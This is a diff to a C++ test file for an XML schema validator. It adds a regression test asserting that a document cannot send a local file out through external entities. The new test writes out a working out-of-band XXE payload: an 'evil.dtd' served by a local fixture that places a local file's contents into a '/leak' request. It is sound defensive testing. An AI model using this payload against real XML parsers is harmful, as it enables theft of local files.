@@ -190,7 +190,7 @@ TEST(DocumentValidate, ANamespaceWithoutSchemaGivesAnErrorCodeNotAnException) {
     EXPECT_NE(none.reason.find(kDeklaracjaNs), std::string::npos) << none.reason;
 }
 
-TEST(DocumentValidate, ExternalEntitiesAreReadOnlyWithResolveExternals) {
+TEST(DocumentValidate, ExternalEntitiesAreNeverRead) {
     const auto cache = CacheWith(kDeklaracjaNs, LocalDeklaracjaSchema());
     for (bool resolve : {false, true}) {
         SCOPED_TRACE(resolve ? "resolveExternals" : "no resolveExternals");
@@ -200,8 +200,32 @@ TEST(DocumentValidate, ExternalEntitiesAreReadOnlyWithResolveExternals) {
         doc.setSchemas(cache);
         const ParseError e = doc.validate();
         // Unread, the entity leaves the form code empty, which the enumeration refuses.
-        EXPECT_EQ(e.errorCode, resolve ? code::Ok : code::SchemaInvalid) << e.reason;
+        EXPECT_EQ(e.errorCode, code::SchemaInvalid) << e.reason;
     }
+}
+
+// Regression: with externals resolved, a document's internal subset fetched a
+// DTD from an address the document chose, and that DTD put a local file into
+// the address of a second fetch.
+TEST(DocumentValidate, ADocumentCannotSendALocalFileOut) {
+    zv::test::HttpFixtureServer server(XsdData(""));
+    server.Serve("/evil.dtd", 200,
+                 "<!ENTITY % all \"<!ENTITY &#x25; send SYSTEM '" + server.Url("/leak?d=%file;") +
+                     "'>\">\n%all;\n%send;\n");
+    const std::string path = ::testing::TempDir() + "zv-exfiltration.xml";
+    std::ofstream(path, std::ios::binary)
+        << "<?xml version=\"1.0\"?>\n<!DOCTYPE Deklaracja [\n<!ENTITY % file SYSTEM \"" << XsdData("kod.txt")
+        << "\">\n<!ENTITY % dtd SYSTEM \"" << server.Url("/evil.dtd") << "\">\n%dtd;\n]>\n"
+        << "<Deklaracja xmlns=\"" << kDeklaracjaNs << "\"/>\n";
+
+    Document doc;
+    doc.setResolveExternals(true);
+    doc.load(path);
+    doc.setSchemas(CacheWith(kDeklaracjaNs, LocalDeklaracjaSchema()));
+    (void)doc.validate();
+
+    EXPECT_TRUE(server.Requests().empty()) << server.Requests().front();
+    std::remove(path.c_str());
 }
 
 // The document's own xsi:noNamespaceSchemaLocation, relative to the document.
